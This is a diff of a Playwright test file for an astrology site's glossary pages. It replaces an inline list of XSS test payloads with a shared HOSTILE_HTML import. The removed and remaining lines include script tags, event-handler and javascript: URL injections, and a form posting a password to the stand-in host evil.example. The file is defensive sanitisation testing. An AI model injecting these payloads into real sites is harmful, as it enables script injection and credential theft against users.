@@ -1,5 +1,6 @@
 import type { Locator, Page } from "@playwright/test";
 import type { SandboxClient } from "../sandbox/sandbox_client";
+import { HOSTILE_HTML } from "../src/astro_new/testing/hostile_html";
 import { CHART_PATH, GLOSSARY_PATH, loggedScreenNames, openYourCharts, shotPath } from "./chart_screens";
 import { expect, expectAccessible, test } from "./fixtures";
 import { requestsTo } from "./request_log";
@@ -169,16 +170,6 @@ test.describe("the glossary pages", () => {
 });
 
 test.describe("server HTML on the glossary pages", () => {
-  const hostile = [
-    '<p>Aries<script>window.__pwned = "script"</script></p>',
-    '<img src="x" onerror="window.__pwned = \'img\'">',
-    "<iframe src=\"javascript:window.parent.__pwned = 'frame'\"></iframe>",
-    '<form action="https://evil.example/steal"><input name="password"><button>Send</button></form>',
-    "<a href=\"javascript:window.__pwned = 'link'\">Tap me</a>",
-    '<a href="https://example.com/read" onclick="window.__pwned = \'handler\'">Read more</a>',
-    '<svg><script>window.__pwned = "svg"</script></svg><math><mi xlink:href="javascript:alert(1)">x</mi></math>',
-  ].join("");
-
   async function expectClean(page: Page, root: Locator): Promise<void> {
     await expect(root.locator("script, iframe, form, input, object, embed, math")).toHaveCount(0);
     const unsafe = await root.evaluate((element) =>
@@ -201,9 +192,9 @@ test.describe("server HTML on the glossary pages", () => {
       void dialog.dismiss();
     });
     await serveGlossary(sandbox, [
-      entry("sign-aries-part1", hostile),
+      entry("sign-aries-part1", HOSTILE_HTML),
       entry("sign-aries-part2", "Bold"),
-      entry("sign-aries-part3", hostile),
+      entry("sign-aries-part3", HOSTILE_HTML),
       entry("sign-reference", "A book behind a script", { learn_more: "javascript:window.__pwned = 'reference'" }),
       entry("sign-reference", "A book on the web", { learn_more: "https://example.com/book" }),
     ]);
@@ -236,7 +227,7 @@ test.describe("server HTML on the glossary pages", () => {
   test("topic sections lose them too", async ({ page, sandbox }) => {
     await serveGlossary(
       sandbox,
-      [1, 2, 4, 6].map((n) => entry(`love-part${n}`, hostile)),
+      [1, 2, 4, 6].map((n) => entry(`love-part${n}`, HOSTILE_HTML)),
     );
     await openYourCharts(page);
     await tile(page, "Love").click();
